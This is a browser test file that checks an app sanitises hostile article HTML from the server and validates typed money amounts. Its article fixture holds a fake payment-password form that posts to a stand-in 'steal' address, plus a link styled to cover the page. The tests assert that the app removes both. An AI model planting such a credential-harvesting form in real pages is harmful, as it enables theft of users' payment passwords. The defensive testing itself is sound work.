// Hostile server text and typed sums in the real browser: an article's form is gone, its links go through
// the app's one link rule (a page on the stack, a web address outside, anything else nothing) without the
// document ever loading again, and the amount fields take only sums of money.
import { expect, test, type Page } from '@playwright/test'
import { openSignedIn, shot } from './support/fixtures'

type Mock = {
  worker: { use: (...handlers: unknown[]) => void }
  http: typeof import('msw').http
  HttpResponse: typeof import('msw').HttpResponse
}
type Shell = { navigateTo: (url: string) => Promise<void> }

const ARTICLE = `
  <p style="text-align:center;line-height:2">活动说明</p>
  <form action="https://other-host.example/steal" method="post">
    <p>请输入支付密码</p><input type="password" name="pay_password"><button type="submit">确认领取</button>
  </form>
  <p><a href="/pages/user/configure/help">帮助中心</a></p>
  <p><a href="https://example.com/activity?from=app">活动官网</a></p>
  <p><a href="#/pages/home/home">回到首页</a></p>
  <p><a href="/pages/user/configure/help" style="display:block;height:300vh">大按钮</a></p>
  <ol><li>第一条</li><li>第二条</li></ol>`

/** The article page showing ARTICLE, with web addresses opened outside recorded instead of loaded. */
async function openArticle(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const opened: string[] = []
    Object.assign(globalThis, { __opened: opened, open: (url: string) => (opened.push(url), null) })
  })
  await openSignedIn(page, 'token-resident', 1)
  await expect(page.locator('.tab-bar')).toBeVisible()
  await page.evaluate((content) => {
    const { worker, http, HttpResponse } = (globalThis as unknown as { __mock: Mock }).__mock
    worker.use(http.get('*/article_details', () => HttpResponse.json({ code: 200, msg: '', data: { id: 77, title: '活动公告', content } })))
    // a reload of the document would lose this
    Object.assign(globalThis, { __sameDocument: true })
    void (globalThis as unknown as { __shell: Shell }).__shell.navigateTo('/pages/article/other-article?index=0&id=77')
  }, ARTICLE)
  await expect(page.locator('section.page:visible .content')).toContainText('活动说明')
}

const sameDocument = (page: Page) => page.evaluate(() => (globalThis as { __sameDocument?: boolean }).__sameDocument === true)
const opened = (page: Page) => page.evaluate(() => (globalThis as unknown as { __opened: string[] }).__opened)

test('an article keeps no form, and its links go through the app’s link rule', async ({ page }) => {
  await openArticle(page)
  const content = page.locator('section.page:visible .content')
  await expect(content.locator('form, input, button, textarea, select')).toHaveCount(0)
  await expect(content).toContainText('请输入支付密码')
  await expect(content.locator('p').first()).toHaveCSS('text-align', 'center')
  await expect(content.locator('ol')).toHaveCSS('list-style-type', 'decimal')
  // the link styled to cover the article is a line of text
  const big = await content.getByText('大按钮').boundingBox()
  expect(big!.height).toBeLessThan(60)
  await shot(page, 'server-text-1-article')

  // a web address opens outside; the app stays
  await content.getByText('活动官网').click()
  await expect.poll(() => opened(page)).toEqual(['https://example.com/activity?from=app'])
  await expect(page).toHaveURL(/#\/pages\/article\/other-article/)

  // a hash link does nothing
  await content.getByText('回到首页').click()
  await page.waitForTimeout(300)
  await expect(page).toHaveURL(/#\/pages\/article\/other-article/)
  await expect(content).toBeVisible()

  // an in-app path opens its page on the stack, in the same document
  await content.getByText('帮助中心').click()
  await expect(page.locator('section.page:visible .help')).toBeVisible()
  await expect(page).toHaveURL(/#\/pages\/user\/configure\/help/)
  expect(await sameDocument(page)).toBe(true)
  await page.locator('section.page:visible').getByRole('button', { name: '返回' }).first().click()
  await expect(content).toContainText('活动说明')
  expect(await sameDocument(page)).toBe(true)
  expect(await opened(page)).toHaveLength(1)
})

test('the recharge popup takes only a sum of money, and sends the one it shows', async ({ page }) => {
  await openSignedIn(page, 'token-resident', 1)
  await page.locator('.tab-bar .tab[data-cur="my"]').click()
  await page.locator('.user').getByRole('button', { name: '立即续费' }).click()
  const renewal = page.locator('.serve-pay')
  await renewal.getByRole('button', { name: '在线充值' }).click()
  const recharge = page.locator('.balance-pay')
  const own = recharge.locator('.tile').nth(5)
  await own.click()
  const field = recharge.getByPlaceholder('请自定义充值金额，最低100')

  for (const [typed, message] of [
    ['0.001', '充值金额最多两位小数'],
    ['99999999999999999999', '充值金额最高1000万元'],
    ['-50', '请输入正确的充值金额'],
  ]) {
    await field.fill(typed)
    await recharge.getByRole('button', { name: '确定' }).click()
    await recharge.getByRole('button', { name: '立即充值' }).click()
    await expect(page.locator('.van-toast').getByText(message)).toBeVisible()
    await expect(page.locator('.van-toast')).toBeHidden()
    // the confirmed own tile stays chosen: a tap clears it, the next opens the field again
    await own.click()
    await own.click()
  }

  // full-width digits are the same digits: shown and sent plain
  await field.fill('１５０')
  await recharge.getByRole('button', { name: '确定' }).click()
  await expect(recharge.locator('.bar-amount')).toHaveText('充值金额：￥150')
  await shot(page, 'server-text-2-recharge')
  await recharge.getByRole('button', { name: '立即充值' }).click()
  await expect(page.locator('.van-toast').getByText('支付成功')).toBeVisible()
  await expect(renewal.locator('.card .channel').first()).toHaveText('余额支付(418.50)')
})

test('the withdrawal page takes two decimals at most and reads the balance with separators', async ({ page }) => {
  await openSignedIn(page, 'token-resident', 1)
  await expect(page.locator('.tab-bar')).toBeVisible()
  await page.evaluate(() => {
    const { db } = (globalThis as unknown as { __mock: { db: { users: { id: number; wallets: { balance: string } }[] } } }).__mock
    db.users.find((u) => u.id === 1)!.wallets.balance = '1,268.50'
    void (globalThis as unknown as { __shell: Shell }).__shell.navigateTo('/pagesA/distribution/application-profit/application-profit')
  })
  const withdraw = page.locator('.application-profit')
  await expect(withdraw.locator('.balance-value')).toHaveText('￥1268.50')
  await expect(withdraw.getByPlaceholder('可提现￥1268.50')).toBeVisible()
  await withdraw.locator('.account').first().click()
  await withdraw.locator('input.amount-input').fill('100.001')
  await withdraw.getByRole('button', { name: '确认提现' }).click()
  await expect(withdraw.locator('.bubble')).toHaveText('提现金额最多两位小数')
  await shot(page, 'server-text-3-withdrawal')
})
